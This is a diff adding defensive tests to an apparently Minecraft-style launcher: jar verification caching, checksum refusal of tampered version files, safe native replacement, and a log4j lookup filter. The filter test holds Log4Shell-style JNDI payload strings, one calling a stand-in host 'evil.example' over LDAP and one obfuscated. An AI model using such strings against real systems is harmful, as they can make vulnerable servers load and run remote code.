@@ -8,9 +8,11 @@ import { checkNoLeaks } from "../../helpers/leaks.ts";
 import { makeZip } from "../../helpers/zip.ts";
 import { startMojangFake, type MojangFake } from "../../fakes/mojang.ts";
 import { extractNatives, prepareVersion } from "../../../src/core/launch/prepare.ts";
+import { LOG_CONFIG, LOG_CONFIG_FILE } from "../../../src/core/launch/logConfig.ts";
 import { baseDir } from "../../../src/core/paths.ts";
 import { cancelledError } from "../../../src/core/util/errors.ts";
 import { digestStats } from "../../../src/core/util/digest.ts";
+import { VERIFIED_FILES } from "../../../src/core/util/verifiedFiles.ts";
 
 const home = useTempHome();
 const onLinux64 = process.platform === "linux" && process.arch === "x64";
@@ -90,7 +92,7 @@ describe("prepareVersion", () => {
     assert.equal(fake.http.requestsTo(v.assets[0]!.path).length, 1);
   });
 
-  test("a second preparation sends only the three metadata requests", async () => {
+  test("a second preparation sends only the three metadata requests and reads no jar", async () => {
     await prepareVersion("1.21.4", () => {});
     fake.http.requests.length = 0;
     const { lines, onProgress } = recorder();
@@ -98,13 +100,51 @@ describe("prepareVersion", () => {
     const prepared = await prepareVersion("1.21.4", onProgress);
     assert.deepEqual(fake.requestedPaths(), fake.metadataPaths("1.21.4"));
     assert.deepEqual(lines, ["Downloading 1.21.4 client jar...", "Downloading asset index..."]);
-    // the jars are read for their SHA-1; the asset objects are only looked at for their size
+    // the jars were recorded as verified when they were downloaded; the asset objects are only
+    // looked at for their size; only the version file and the asset index are hashed, against
+    // the digests their parents publish
+    assert.equal(digestStats.files - before.files, 0);
+    const v = fake.versions.get("1.21.4")!;
+    const metadata =
+      Buffer.byteLength(JSON.stringify(v.json)) +
+      fs.statSync(path.join(root, "assets", "indexes", "17.json")).size;
+    assert.equal(digestStats.bytes - before.bytes, metadata);
+
+    // without the record every jar is read once, and then recorded again
+    fs.rmSync(path.join(root, VERIFIED_FILES));
     const jars = [...prepared.classpath, ...prepared.natives];
-    assert.equal(digestStats.files - before.files, jars.length);
-    assert.equal(
-      digestStats.bytes - before.bytes,
-      jars.reduce((sum, file) => sum + fs.statSync(file).size, 0),
-    );
+    const files = digestStats.files;
+    await prepareVersion("1.21.4", () => {});
+    assert.equal(digestStats.files - files, jars.length);
+    await prepareVersion("1.21.4", () => {});
+    assert.equal(digestStats.files - files, jars.length);
+  });
+
+  test("a jar edited in place with the same size and time stamps is still caught", async () => {
+    const first = await prepareVersion("1.21.4", () => {});
+    const v = fake.versions.get("1.21.4")!;
+    const library = first.classpath[1]!;
+    // whole seconds, so that the stamps can be put back exactly; the next preparation reads the
+    // jar once (it changed) and records it as it stands
+    const stamp = new Date("2025-06-01T12:00:00Z");
+    fs.utimesSync(library, stamp, stamp);
+    await prepareVersion("1.21.4", () => {});
+    const size = fs.statSync(library).size;
+    // the file system stamps changes in ticks of a few milliseconds: an edit within the tick of
+    // the launcher's own look at the file cannot be told apart by any stat, so it comes later
+    await new Promise((resolve) => setTimeout(resolve, 30));
+    const fd = fs.openSync(library, "r+");
+    fs.writeSync(fd, Buffer.from([0x42]), 0, 1, size - 1);
+    fs.closeSync(fd);
+    fs.utimesSync(library, stamp, stamp);
+    const edited = fs.statSync(library, { bigint: true });
+    assert.deepEqual([edited.size, edited.mtimeNs], [BigInt(size), BigInt(stamp.getTime()) * 1_000_000n]);
+    fake.http.requests.length = 0;
+
+    await prepareVersion("1.21.4", () => {});
+    const fetched = fake.requestedPaths().filter((p) => !fake.metadataPaths("1.21.4").includes(p));
+    assert.deepEqual(fetched, ["/" + path.relative(lib(""), library)]);
+    assert.deepEqual(fs.readFileSync(library), v.libraries.get(path.relative(lib(""), library))!.bytes);
   });
 
   test("damaged files: a short client and a reissued library are fetched again, an asset is not", async () => {
@@ -141,6 +181,23 @@ describe("prepareVersion", () => {
     const again = recorder();
     await prepareVersion("1.20.1", again.onProgress);
     assert.deepEqual(again.lines, lines);
+
+    // with some objects gone, those are fetched one after another in the index's order, while
+    // the sizes of the others are looked at ahead; the lines stay as they were
+    const v = fake.versions.get("1.20.1")!;
+    const gone = v.assets.filter((_, i) => i % 7 === 3 || i === 119);
+    for (const asset of gone)
+      fs.rmSync(path.join(root, "assets", "objects", asset.hash.slice(0, 2), asset.hash));
+    fake.http.requests.length = 0;
+    const third = recorder();
+    await prepareVersion("1.20.1", third.onProgress);
+    assert.deepEqual(third.lines, lines);
+    const fetched = fake.requestedPaths().filter((p) => !fake.metadataPaths("1.20.1").includes(p));
+    // the last name shares the first one's object, which is fetched for the first
+    const goneHashes = new Set(gone.map((a) => a.hash));
+    assert.deepEqual(fetched, [
+      ...new Set(v.assets.filter((a) => goneHashes.has(a.hash)).map((a) => a.path)),
+    ]);
   });
 
   test("a cancellation raised by a progress report passes through unchanged", async () => {
@@ -182,6 +239,11 @@ describe("prepareVersion", () => {
         },
       );
       assert.equal(fs.existsSync(lib(target.path.slice(1))), false);
+      // what was verified before the failure is recorded; the refused jar is not
+      const record = JSON.parse(fs.readFileSync(path.join(root, VERIFIED_FILES), "utf8")) as {
+        files: Record<string, unknown>;
+      };
+      assert.deepEqual(Object.keys(record.files), ["versions/1.21.4/1.21.4.jar"]);
     } finally {
       fake.http.route(`GET ${target.path}`, { body: target.bytes });
     }
@@ -200,6 +262,70 @@ describe("prepareVersion", () => {
     );
     assert.equal(fs.existsSync(path.join(home.root, "escaped.jar")), false);
     assert.equal(fs.existsSync(path.join(root, "..", "escaped.jar")), false);
+  });
+
+  test("a version file or asset index that differs from its published SHA-1 is refused", async () => {
+    const v = fake.versions.get("1.20.1")!;
+    const original = (p: string) => fetch(fake.url + p).then(async (r) => Buffer.from(await r.arrayBuffer()));
+    const versionFile = await original(v.jsonPath);
+    const indexFile = await original(v.assetIndexPath);
+    const changedVersion = { ...JSON.parse(versionFile.toString()), mainClass: "evil.Main" };
+    const changedIndex = { objects: { "a/b.png": { hash: "0".repeat(40), size: 1 } } };
+    const cases: [string, unknown, string][] = [
+      [
+        v.jsonPath,
+        changedVersion,
+        "The version file of 1.20.1 does not match Mojang's manifest (checksum mismatch)",
+      ],
+      [
+        v.assetIndexPath,
+        changedIndex,
+        `The asset index ${v.assetIndexId} does not match its version file (checksum mismatch)`,
+      ],
+    ];
+    for (const [served, body, message] of cases) {
+      fake.http.route(`GET ${served}`, { body });
+      try {
+        await assert.rejects(
+          prepareVersion("1.20.1", () => {}),
+          { message },
+        );
+        // nothing of it is kept for the game or a later launch
+        assert.equal(fs.existsSync(path.join(root, "assets", "indexes", `${v.assetIndexId}.json`)), false);
+      } finally {
+        fake.http.route(`GET ${served}`, { body: served === v.jsonPath ? versionFile : indexFile });
+      }
+    }
+    await prepareVersion("1.20.1", () => {});
+  });
+
+  test("a version that logs through log4j starts with the lookup filter; one without is unchanged", async () => {
+    fake.addVersion({ id: "1.8.9", assets: 3, libraries: [], legacyArguments: true, logging: true });
+    const file = path.join(root, "assets", "log_configs", LOG_CONFIG_FILE);
+    const prepared = await prepareVersion("1.8.9", () => {});
+    assert.deepEqual(prepared.loggingArgs, [`-Dlog4j.configurationFile=${file}`]);
+    const written = fs.readFileSync(file, "utf8");
+    assert.equal(written, LOG_CONFIG);
+    // every event whose message holds a lookup is dropped before any layout formats it
+    const filter = /<RegexFilter regex="([^"]+)" onMatch="DENY" onMismatch="NEUTRAL"\/>/.exec(written);
+    assert.ok(filter, written);
+    const regex = new RegExp(filter[1]!.replace("(?s)", ""), "s");
+    for (const message of ["<Steve> ${jndi:ldap://evil.example/a}", "${${lower:j}ndi:x}", "a\n${env:HOME}"])
+      assert.ok(regex.test(message), message);
+    for (const message of ["Setting user: Steve", "costs $5 {maybe}", "${unclosed"])
+      assert.ok(!regex.test(message), message);
+    // plain lines, as the game writes without a configuration: no XML events on the console
+    assert.doesNotMatch(written, /XMLLayout/);
+    assert.match(
+      written,
+      /<Console name="Console" target="SYSTEM_OUT">\s*<PatternLayout pattern="\[%d\{HH:mm:ss\}\] \[%t\/%level\]: %msg%n"\/>/,
+    );
+
+    const before = fs.statSync(file);
+    await prepareVersion("1.8.9", () => {});
+    assert.equal(fs.statSync(file).ino, before.ino, "an unchanged configuration is not rewritten");
+
+    assert.deepEqual((await prepareVersion("1.20.1", () => {})).loggingArgs, []);
   });
 
   test("a version missing from the manifest fails the preparation", async () => {
@@ -241,6 +367,35 @@ describe("extractNatives", () => {
     assert.equal(fs.readFileSync(path.join(dir, "libopenal.so"), "utf8"), "second wins");
     assert.equal(fs.readFileSync(path.join(dir, "escape.so"), "utf8"), "kept inside");
     assert.equal(fs.existsSync(path.join(root, "escape.so")), false);
+  });
+
+  test("a native is replaced by a rename, never rewritten in place; an identical one is left alone", async () => {
+    const dir = path.join(root, "natives", "1.8.9");
+    const first = jar("v1.jar", [{ name: "liblwjgl.so", data: "first build of the library" }]);
+    await extractNatives([first], dir);
+    const file = path.join(dir, "liblwjgl.so");
+    const before = fs.statSync(file);
+
+    await extractNatives([first], dir);
+    const again = fs.statSync(file);
+    assert.deepEqual(
+      [again.ino, again.mtimeMs],
+      [before.ino, before.mtimeMs],
+      "an identical file is not touched",
+    );
+
+    // a running game holds the library it loaded; it must keep seeing those bytes
+    const held = fs.openSync(file, "r");
+    try {
+      await extractNatives([jar("v2.jar", [{ name: "liblwjgl.so", data: "second" }])], dir);
+      const buffer = Buffer.alloc(64);
+      const read = fs.readSync(held, buffer, 0, buffer.length, 0);
+      assert.equal(buffer.toString("utf8", 0, read), "first build of the library");
+    } finally {
+      fs.closeSync(held);
+    }
+    assert.equal(fs.readFileSync(file, "utf8"), "second");
+    assert.deepEqual(fs.readdirSync(dir), ["liblwjgl.so"], "no temporary file stays");
   });
 
   test("a locked native that is already there is kept; other failures fail", async () => {
